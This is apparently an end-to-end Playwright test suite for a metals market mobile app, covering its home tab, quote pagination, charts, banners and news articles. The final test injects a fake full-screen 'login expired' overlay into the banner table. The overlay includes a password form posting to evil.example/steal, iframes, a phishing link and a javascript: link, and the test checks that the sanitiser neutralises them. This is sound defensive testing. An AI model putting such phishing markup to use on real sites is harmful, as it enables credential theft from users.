import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import type { Page } from 'playwright-core';
import { currentRoute, screenshot, startE2E, type E2E } from './harness';

let e2e: E2E;

beforeAll(async () => {
  e2e = await startE2E();
});

afterAll(async () => {
  await e2e?.stop();
});

/** A fresh phone that has come through the login landing page into the home tab. */
async function enterHome(): Promise<Page> {
  const { page } = await e2e.newPhone();
  await page.goto(`${e2e.url}/`);
  await page.waitForURL(/\/pages\/login\/index$/);
  await page.locator('#splash').waitFor({ state: 'detached' });
  await page.getByTestId('start').click();
  await page.waitForURL(/\/pages\/home\/index$/);
  return page;
}

/**
 * Tying locators to the route keeps a class such as .c-table__row from matching in another page
 * element that is in the DOM at the same time.
 */
const home = (page: Page) => page.locator('.shell-page[data-route="pages/home/index"]');

describe('market pages', () => {
  it('takes a first visit through the landing page into the home tab with the demo market', async () => {
    const page = await enterHome();
    expect(await currentRoute(page)).toBe('pages/home/index');
    const view = home(page);

    // count() reads the DOM at once without waiting, so the first element of each kind is awaited
    // before its number is compared.
    await view.locator('.van-swipe-item img').first().waitFor();
    expect(await view.locator('.van-swipe-item').count()).toBe(5);
    await view.locator('[data-testid="line-chart"] canvas').first().waitFor();
    await view.locator('.c-table__row').first().waitFor();
    expect(await view.locator('.c-table__row').count()).toBe(20);
    expect(await view.locator('.home__news-item').count()).toBe(5);

    const card = view.getByTestId('index-card');
    // The close reads 0 until there is a figure to show. The single reading of the card's text
    // below relies on this wait.
    await expect.poll(async () => card.locator('.home__close').innerText()).not.toBe('0');
    expect(await card.innerText()).toContain('沪镍主力');
    expect(await view.locator('.c-table__row').first().innerText()).toMatch(/\d{2}-\d{2}/);
    await page.waitForTimeout(600);
    await screenshot(page, 'market-home');

    // The quote table scrolls itself.
    const before = await view.getByTestId('quote-body').evaluate((el) => el.scrollTop);
    await page.waitForTimeout(500);
    expect(await view.getByTestId('quote-body').evaluate((el) => el.scrollTop)).toBeGreaterThan(before);

    // Another index redraws the card for its own series.
    await view.locator('.home__choice').click();
    await page.locator('.van-picker-column__item', { hasText: 'LME镍' }).click();
    // Tapping a column item only moves the picker; the test confirms it before expecting the card
    // to change.
    await page.locator('.van-picker__confirm').click();
    await expect.poll(async () => card.innerText()).toContain('LME镍');
    await page.waitForTimeout(1200);
    await screenshot(page, 'market-home-lme');
  });

  it('pages through the stainless quotes to the end and charts a product', async () => {
    const page = await enterHome();
    const view = home(page);
    await view.locator('.c-table__more').click();
    await page.waitForURL(/\/pages\/home\/dataList$/);
    const list = page.locator('.shell-page[data-route="pages/home/dataList"]');
    const rows = list.getByTestId('trend-row');
    await rows.first().waitFor();

    // Row totals after each load, starting with the first page. The last entry is the number the
    // next load has to exceed.
    const counts: number[] = [await rows.count()];
    for (let i = 0; i < 2; i++) {
      // A trader scrolls down through the rows that just arrived to reach the new end.
      await list.getByTestId('trend-scroll').evaluate((el) => el.scrollTo({ top: el.scrollHeight / 2 }));
      // Browsers report scrolling once per frame, so two jumps made back to back could arrive as
      // one. The pause lets the page see the halfway position before the end.
      await page.waitForTimeout(50);
      await list.getByTestId('trend-scroll').evaluate((el) => el.scrollTo({ top: el.scrollHeight }));
      await expect.poll(async () => rows.count()).toBeGreaterThan(counts[counts.length - 1]!);
      counts.push(await rows.count());
    }
    // Pages hold 20 rows: 20, then 20 + 20 = 40, then 40 + 5 = 45. The third page is short, which
    // is why the list reports nomore right after it.
    expect(counts).toEqual([20, 40, 45]);
    await expect.poll(async () => list.getByTestId('load-more').getAttribute('data-status')).toBe('nomore');
    expect(await list.getByTestId('load-more').innerText()).toBe('没有更多数据了');
    await list.getByTestId('trend-scroll').evaluate((el) => el.scrollTo({ top: el.scrollHeight }));
    await screenshot(page, 'market-trend-end');

    // A leftward swipe across the page moves to the next category.
    await list.locator('.data-list').evaluate(async (el) => {
      const touch = (x: number) =>
        new Touch({ identifier: 1, target: el, pageX: x, pageY: 400, clientX: x, clientY: 400 });
      el.dispatchEvent(
        new TouchEvent('touchstart', { touches: [touch(300)], changedTouches: [touch(300)], bubbles: true }),
      );
      await new Promise((resolve) => setTimeout(resolve, 120));
      // A lifted finger is no longer in touches; the end point travels in changedTouches alone, so
      // the handler has to find 180 there.
      el.dispatchEvent(new TouchEvent('touchend', { touches: [], changedTouches: [touch(180)], bubbles: true }));
    });
    await expect.poll(async () => list.locator('.van-tab--active').innerText()).toBe('废料');
    // Waiting for the end of this category lets its loading finish before the next tab is tapped.
    await expect.poll(async () => list.getByTestId('load-more').getAttribute('data-status')).toBe('nomore');

    // Another category by its tab starts again at page 1.
    await list.locator('.van-tab', { hasText: '镍' }).first().click();
    await expect.poll(async () => list.locator('.van-tab--active').innerText()).toBe('镍');
    // One page holds at most 20 rows, so rows kept from earlier pages would push the count over.
    // Zero passes here too; the click below then waits for a row to appear.
    await expect.poll(async () => rows.count()).toBeLessThanOrEqual(20);

    await rows.first().click();
    await page.waitForURL(/\/pages\/home\/dataChart/);
    const chart = page.locator('.shell-page[data-route="pages/home/dataChart"]');
    await chart.locator('[data-testid="line-chart"] canvas').first().waitFor();
    // A whole or decimal number followed directly by the unit: 14250元/吨 and 14250.5元/吨 match,
    // while a dash in place of the price does not.
    expect(await chart.getByTestId('reference-price').innerText()).toMatch(/^\d+(\.\d+)?元\/吨$/);
    await chart.locator('.data-chart__span', { hasText: '年' }).click();
    await chart.locator('[data-testid="line-chart"] canvas').first().waitFor();
    await page.waitForTimeout(1200);
    await screenshot(page, 'market-price-chart-year');
  });

  it('opens a rich-text banner of the carousel on its own page and comes back', async () => {
    const page = await enterHome();
    const view = home(page);
    await view.locator('.home__banners img').first().waitFor();
    await view.locator('.home__news-item').last().scrollIntoViewIfNeeded();
    await screenshot(page, 'market-home-bottom');

    // The news item scrolled into view above may have moved the carousel off screen; click()
    // scrolls its target back by itself.
    await view.locator('.van-swipe-item').first().click();
    await page.waitForURL(/\/pages\/home\/parse/);
    const parse = page.locator('.shell-page[data-route="pages/home/parse"]');
    await parse.locator('.rich-text p').first().waitFor();
    expect(await parse.locator('.nav-bar__text').innerText()).toBe('Varnek');
    await page.waitForTimeout(500);
    await screenshot(page, 'market-banner-rich-text');

    await parse.locator('.nav-bar__back').click();
    await page.waitForURL(/\/pages\/home\/index$/);
  });

  it('reads the news list and an article with its content sanitised', async () => {
    const page = await enterHome();
    const view = home(page);
    await view.locator('.home__more').click();
    await page.waitForURL(/\/pages\/home\/messageList$/);
    const list = page.locator('.shell-page[data-route="pages/home/messageList"]');
    await list.getByTestId('news-item').first().waitFor();
    await list.getByTestId('news-item').first().click();
    await page.waitForURL(/\/pages\/home\/messageDetail/);
    const article = page.locator('.shell-page[data-route="pages/home/messageDetail"]');
    await article.locator('.rich-text').waitFor();
    // The rich-text box is awaited first, because a count taken before the article is drawn would
    // be 0 whatever the content holds.
    expect(await article.locator('.rich-text script, .rich-text [onerror], .rich-text [onclick]').count()).toBe(0);
    const paragraph = article.locator('.rich-text p').first();
    if ((await paragraph.count()) > 0)
      expect(await paragraph.evaluate((el) => getComputedStyle(el).fontSize)).not.toBe('');
    await screenshot(page, 'market-news-article');
  });

  it('shows a full-screen fake banner as harmless text in its box, with nothing that leaves the app', async () => {
    const fake = `<div id="fake" style="position:fixed;top:0;left:0;width:100vw;height:100vh;min-height:2000px;padding-bottom:1500px;z-index:99999;background-color:#fff">
      <p>登录已过期，请重新输入密码</p>
      <map name="m"><area id="area" shape="rect" coords="0,0,400,400" href="https://evil.example/area"></map>
      <img id="mapped" usemap="#m" src="/media/none.png" width="300" height="120" style="height:120px">
      <form action="https://evil.example/steal"><input name="password" type="password"><button>登录</button></form>
      <iframe src="https://evil.example/"></iframe><object data="https://evil.example/x"></object>
      <a id="out" href="https://evil.example/phish" target="_top">立即验证</a> <a id="script" href="javascript:alert(1)">查看</a>
    </div>`;
    const { sqlite } = e2e.server.ctx;
    const saved = sqlite
      .prepare<[], { id: number; content: string }>('select id, content from banner where position = 2 and type = 1')
      .all();
    sqlite.prepare('update banner set content = ? where position = 2 and type = 1').run(fake);
    try {
      await new Promise((resolve) => setTimeout(resolve, 5500)); // past the banner list's short cache
      const page = await enterHome();
      await page.evaluate(() => {
        const opened: string[] = [];
        (window as unknown as { opened: string[] }).opened = opened;
        window.open = (url) => {
          opened.push(String(url));
          return null;
        };
      });
      await home(page).locator('.van-swipe-item').first().click();
      // The banner goes by id: its HTML is fetched, never carried in the address.
      await page.waitForURL(/\/pages\/home\/parse\?id=\d+$/);
      const parse = page.locator('.shell-page[data-route="pages/home/parse"]');
      await parse.locator('.rich-text p').first().waitFor();
      await page.waitForTimeout(500);
      await screenshot(page, 'market-rich-text-fake');

      const text = parse.locator('.rich-text');
      expect(await text.locator('form, input, button, iframe, object, embed, map, area').count()).toBe(0);
      expect(await text.locator('#mapped').getAttribute('usemap')).toBeNull();
      // No block of the content grows to the screen's size.
      const [fakeHeight, screenHeight] = await text
        .locator('#fake')
        .evaluate((el) => [el.getBoundingClientRect().height, window.innerHeight]);
      expect(fakeHeight).toBeLessThan(screenHeight! / 2);
      const before = page.url();
      await text.locator('#mapped').click({ position: { x: 20, y: 20 } });
      expect(page.url()).toBe(before);
      expect(
        await text.locator('#fake').evaluate((el) => [getComputedStyle(el).position, getComputedStyle(el).zIndex]),
      ).toEqual(['static', 'auto']);
      // The app's own bar is still what the user sees and taps at the top of the screen.
      const bar = await parse.locator('.nav-bar__text').boundingBox();
      expect(
        await page.evaluate(
          ([x, y]) => document.elementFromPoint(x!, y!)?.closest('.nav-bar') != null,
          [bar!.x + 2, bar!.y + 2],
        ),
      ).toBe(true);

      expect(await text.locator('#script').getAttribute('href')).toBeNull();
      await text.locator('#out').click();
      expect(await page.evaluate(() => (window as unknown as { opened: string[] }).opened)).toEqual([
        'https://evil.example/phish',
      ]);
      expect(await currentRoute(page)).toBe('pages/home/parse');

      // HTML put in the page's own address by anyone is not shown.
      await page.goto(`${e2e.url}/pages/home/parse?content=${encodeURIComponent(JSON.stringify(fake))}`);
      await page.getByTestId('start').click();
      await page.locator('.shell-page[data-route="pages/home/parse"] .nav-bar__text').waitFor();
      await screenshot(page, 'market-rich-text-from-address');
      expect(await page.locator('.shell-page[data-route="pages/home/parse"] .rich-text').innerText()).toBe('');
    } finally {
      const restore = sqlite.prepare('update banner set content = ? where id = ?');
      for (const row of saved) restore.run(row.content, row.id);
    }
  });
});
